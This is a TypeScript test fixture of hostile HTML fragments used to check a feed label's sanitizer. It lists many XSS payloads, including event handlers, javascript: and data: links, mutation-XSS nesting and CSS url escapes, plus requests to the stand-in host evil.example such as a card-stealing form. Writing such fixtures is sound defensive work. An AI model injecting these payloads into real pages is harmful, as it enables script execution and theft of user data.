/**
 * Hostile HTML fragments for the feed's label section, shared by the component tests and
 * the browser test. Every attempt to run script calls `alert`, and every attempt to load or
 * navigate uses the host `evil.example`; the only pictures that may load come from
 * `img.example`. `links` are the targets that may reach the tap router.
 */
export interface HostileFragment {
  /**
   * Short description of the trick, worded differently for each entry in the list below, so that a
   * failing case can be found again by its name alone. It plays no part in what is expected: that
   * rests on `html` and `links`. Keep a new name distinct from the existing ones, or two cases can
   * no longer be told apart in a message.
   */
  name: string;
  /**
   * Markup exactly as it would arrive, often malformed on purpose: unclosed forms, stray end tags
   * and unquoted attributes are what the case is about. Balancing or reformatting it would turn it
   * into a different case. Escapes matter too. In `java&#x09;script:alert(1)` the HTML parser
   * decodes the reference to a tab, and URL parsing drops tabs, leaving `javascript:alert(1)`. In
   * the CSS case the doubled backslash of the source yields `u\72l(`, where hex 72 is the letter
   * r, so a style parser reads `url(` although a plain text search for that word finds nothing.
   */
  html: string;
  links: string[];
}

/**
 * The permitted target shared by the entries that put a good link next to something unwanted.
 * Using one constant in both `html` and `links` keeps the two identical, so a mismatch comes from
 * the handling of the markup and not from a typing slip. It is inserted into a double-quoted
 * attribute, so it must not contain a double quote, which would end the attribute early, or a
 * character reference, which the parser would decode and so make the parsed target differ from the
 * listed one. Its host also differs from `evil.example`, so a permitted link can't be mistaken for
 * an unwanted request.
 */
const OK = "https://shop.example/ok";

/**
 * Grouped by the way the content tries to act, from plain script elements to link schemes. Some
 * entries depend on how a parser repairs markup. `<!-->` is already a complete empty comment, so
 * the picture after it becomes a real element. In the `noscript` entry a parser with scripting on
 * ends the element at the `</noscript>` inside the title, which frees the picture; with scripting
 * off the same text stays an attribute value. In the "nested links" entry the second `<a>` closes
 * the first, giving two sibling links, of which only the first is listed. A new entry should call
 * `alert` or address `evil.example`, since other effects may go unnoticed.
 */
export const HOSTILE_HTML: HostileFragment[] = [
  // Script elements
  { name: "script element", html: "<script>alert(1)</script>after", links: [] },
  { name: "script with a source", html: '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>after', links: [] },
  { name: "split script tags", html: "<scr<script>ipt>alert(1)</scr</script>ipt>", links: [] },
  {
    name: "script inside a table",
    html: "<table><tr><td><script>alert(1)</script></td></tr></table>",
    links: [],
  },
  // Event handlers
  { name: "image error handler", html: '<img src="x" onerror="alert(1)">', links: [] },
  {
    name: "error handler on a loadable picture",
    html: '<img src="https://img.example/ok.png" onerror="alert(1)" onload="alert(1)">',
    links: [],
  },
  { name: "click handler on a paragraph", html: '<p onclick="alert(1)">tap</p>', links: [] },
  { name: "body load handler", html: '<body onload="alert(1)">x</body>', links: [] },
  {
    name: "toggle handler",
    html: '<details open ontoggle="alert(1)"><summary>s</summary>d</details>',
    links: [],
  },
  { name: "autofocus handler", html: '<input autofocus onfocus="alert(1)">', links: [] },
  { name: "media source error", html: '<video><source onerror="alert(1)"></video>', links: [] },
  { name: "audio error", html: '<audio src="x" onerror="alert(1)"></audio>', links: [] },
  { name: "marquee start", html: '<marquee onstart="alert(1)">m</marquee>', links: [] },
  { name: "handler on an allowed link", html: `<a href="${OK}" onclick="alert(1)">ok</a>`, links: [OK] },
  { name: "handler in capitals", html: '<div ONMOUSEOVER="alert(1)">x</div>', links: [] },
  // Script and data addresses in every attribute that takes one
  { name: "javascript link", html: '<a href="javascript:alert(1)">x</a>', links: [] },
  { name: "javascript link in mixed case", html: '<a href="JaVaScRiPt:alert(1)">x</a>', links: [] },
  { name: "javascript link after blanks", html: '<a href="  javascript:alert(1)">x</a>', links: [] },
  { name: "javascript link with a tab", html: '<a href="java&#x09;script:alert(1)">x</a>', links: [] },
  { name: "javascript link as entities", html: '<a href="&#106;avascript:alert(1)">x</a>', links: [] },
  {
    name: "data link",
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
    links: [],
  },
  { name: "vbscript link", html: '<a href="vbscript:msgbox(1)">x</a>', links: [] },
  { name: "javascript picture", html: '<img src="javascript:alert(1)">', links: [] },
  { name: "data picture", html: '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">', links: [] },
  { name: "javascript frame", html: '<iframe src="javascript:alert(1)"></iframe>', links: [] },
  {
    name: "frame document",
    html: '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
    links: [],
  },
  { name: "object data", html: '<object data="javascript:alert(1)"></object>', links: [] },
  {
    name: "embed source",
    html: '<embed src="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">',
    links: [],
  },
  {
    name: "table background",
    html: '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
    links: [],
  },
  { name: "quote citation", html: '<blockquote cite="javascript:alert(1)">q</blockquote>', links: [] },
  { name: "link ping", html: `<a href="${OK}" ping="https://evil.example/ping">ok</a>`, links: [OK] },
  {
    name: "image map area",
    html: '<img src="https://img.example/ok.png" usemap="#m"><map name="m"><area href="javascript:alert(1)" shape="default"></map>',
    links: [],
  },
  {
    name: "long description",
    html: '<img src="https://img.example/ok.png" longdesc="javascript:alert(1)">',
    links: [],
  },
  { name: "style sheet link", html: '<link rel="stylesheet" href="https://evil.example/x.css">x', links: [] },
  { name: "xlink on a span", html: '<span xlink:href="javascript:alert(1)">x</span>', links: [] },
  // SVG and MathML
  { name: "svg load handler", html: '<svg onload="alert(1)"></svg>', links: [] },
  { name: "svg script", html: "<svg><script>alert(1)</script></svg>", links: [] },
  {
    name: "svg javascript link",
    html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
    links: [],
  },
  {
    name: "svg animated link",
    html: '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text x="20" y="20">x</text></a></svg>',
    links: [],
  },
  {
    name: "svg foreign object",
    html: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
    links: [],
  },
  {
    name: "svg use of a data document",
    html: '<svg><use href="data:image/svg+xml,&lt;svg id=x/&gt;#x"/></svg>',
    links: [],
  },
  { name: "svg picture with handler", html: '<svg><image href="x" onerror="alert(1)"/></svg>', links: [] },
  {
    name: "mathml glyph and style",
    html: '<math><mtext><table><mglyph><style><img src=x onerror="alert(1)"></style></mglyph></table></mtext></math>',
    links: [],
  },
  {
    name: "mathml action link",
    html: '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
    links: [],
  },
  { name: "mathml href", html: '<math href="javascript:alert(1)"><mi>x</mi></math>', links: [] },
  // srcset
  { name: "srcset alone", html: '<img srcset="https://evil.example/a.png 1x">', links: [] },
  {
    name: "picture source set",
    html: '<picture><source srcset="https://evil.example/a.png"><img src="https://img.example/ok.png"></picture>',
    links: [],
  },
  {
    name: "srcset beside a source",
    html: '<img src="https://img.example/ok.png" srcset="javascript:alert(1) 2x">',
    links: [],
  },
  {
    name: "image sizes and set",
    html: '<img src="https://img.example/ok.png" sizes="1px" srcset="https://evil.example/b.png 2w">',
    links: [],
  },
  // Forms
  {
    name: "form posting elsewhere",
    html: '<form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>',
    links: [],
  },
  {
    name: "form with a script action",
    html: '<form action="javascript:alert(1)"><button>go</button></form>',
    links: [],
  },
  { name: "button form action", html: '<button formaction="javascript:alert(1)">go</button>', links: [] },
  { name: "image input", html: '<input type="image" src="https://evil.example/x.png">', links: [] },
  { name: "text fields", html: "<textarea>t</textarea><select><option>o</option></select>", links: [] },
  // Base
  {
    name: "base with a relative link",
    html: '<base href="https://evil.example/"><a href="/steal">relative</a>',
    links: [],
  },
  { name: "script base", html: '<base href="javascript:alert(1)//"><a href="x">x</a>', links: [] },
  // Meta refresh
  {
    name: "meta refresh elsewhere",
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">x',
    links: [],
  },
  {
    name: "meta refresh to script",
    html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">x',
    links: [],
  },
  // CSS
  {
    name: "background address",
    html: '<div style="background:url(https://evil.example/a.png)">x</div>',
    links: [],
  },
  {
    name: "background image script",
    html: "<div style=\"background-image: url('javascript:alert(1)')\">x</div>",
    links: [],
  },
  { name: "css expression", html: '<div style="width: expression(alert(1))">x</div>', links: [] },
  {
    name: "css behaviour",
    html: '<div style="behavior: url(https://evil.example/x.htc)">x</div>',
    links: [],
  },
  {
    name: "escaped address",
    html: '<div style="color: red; background-color: u\\72l(https://evil.example/a.png)">x</div>',
    links: [],
  },
  { name: "style element import", html: "<style>@import 'https://evil.example/x.css';</style>x", links: [] },
  {
    name: "comment inside a value",
    html: '<span style="background-color:/**/url(https://evil.example/a.png)">x</span>',
    links: [],
  },
  {
    name: "list image",
    html: '<ul style="list-style-image:url(https://evil.example/l.png)"><li>x</li></ul>',
    links: [],
  },
  {
    name: "fixed layer over the page",
    html: `<a href="${OK}" style="position:fixed;inset:0;z-index:9999">ok</a>`,
    links: [OK],
  },
  // Mutation tricks
  {
    name: "noscript title",
    html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    links: [],
  },
  {
    name: "svg paragraph and style",
    html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    links: [],
  },
  {
    name: "form and mathml nesting",
    html: "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
    links: [],
  },
  {
    name: "nested links",
    html: `<a href="${OK}">ok<a href="javascript:alert(1)">nested</a></a>`,
    links: [OK],
  },
  {
    name: "template content",
    html: "<template><img src=x onerror=alert(1)></template>t",
    links: [],
  },
  {
    name: "comment closing early",
    html: "<!--><img src=x onerror=alert(1)>-->",
    links: [],
  },
  {
    name: "attribute quoting",
    html: '<p title="a&quot; onmouseover=&quot;alert(1)">x</p>',
    links: [],
  },
  // Link schemes
  { name: "relative link", html: '<a href="/promo">relative</a>', links: [] },
  { name: "bare relative link", html: '<a href="promo.html">relative</a>', links: [] },
  { name: "protocol-relative link", html: '<a href="//evil.example/x">far</a>', links: [] },
  { name: "fragment link", html: '<a href="#top">top</a>', links: [] },
  { name: "file link", html: '<a href="file:///etc/passwd">file</a>', links: [] },
  { name: "ftp link", html: '<a href="ftp://evil.example/x">ftp</a>', links: [] },
  { name: "intent link", html: '<a href="intent://scan/#Intent;scheme=zxing;end">intent</a>', links: [] },
  { name: "call link of another scheme", html: '<a href="callto:12345">call</a>', links: [] },
  { name: "web address without slashes", html: '<a href="https:evil.example">web</a>', links: [] },
  {
    name: "every allowed scheme",
    html:
      '<a href="https://shop.example/a">a</a><a href="http://shop.example/b">b</a>' +
      '<a href="tamblin://delivery?serviceType=food">c</a><a href="mailto:help@shop.example">d</a>' +
      '<a href="tel:+4712345678">e</a><a href="sms:+4712345678">f</a>',
    links: [
      "https://shop.example/a",
      "http://shop.example/b",
      "tamblin://delivery?serviceType=food",
      "mailto:help@shop.example",
      "tel:+4712345678",
      "sms:+4712345678",
    ],
  },
];

/** Elements the label may draw. */
export const LABEL_ELEMENTS = new Set(
  (
    "a abbr b big blockquote br caption center cite code col colgroup dd del div dl dt em " +
    "figcaption figure font h1 h2 h3 h4 h5 h6 hr i img ins kbd li mark ol p pre q s small span " +
    "strike strong sub sup table tbody td tfoot th thead tr u ul"
  ).split(" "),
);

/** Attributes a drawn element may carry; links carry none that navigates. */
export const LABEL_ATTRIBUTES = new Set(
  "src alt title width height style align valign color size face colspan rowspan dir lang start role tabindex".split(
    " ",
  ),
);
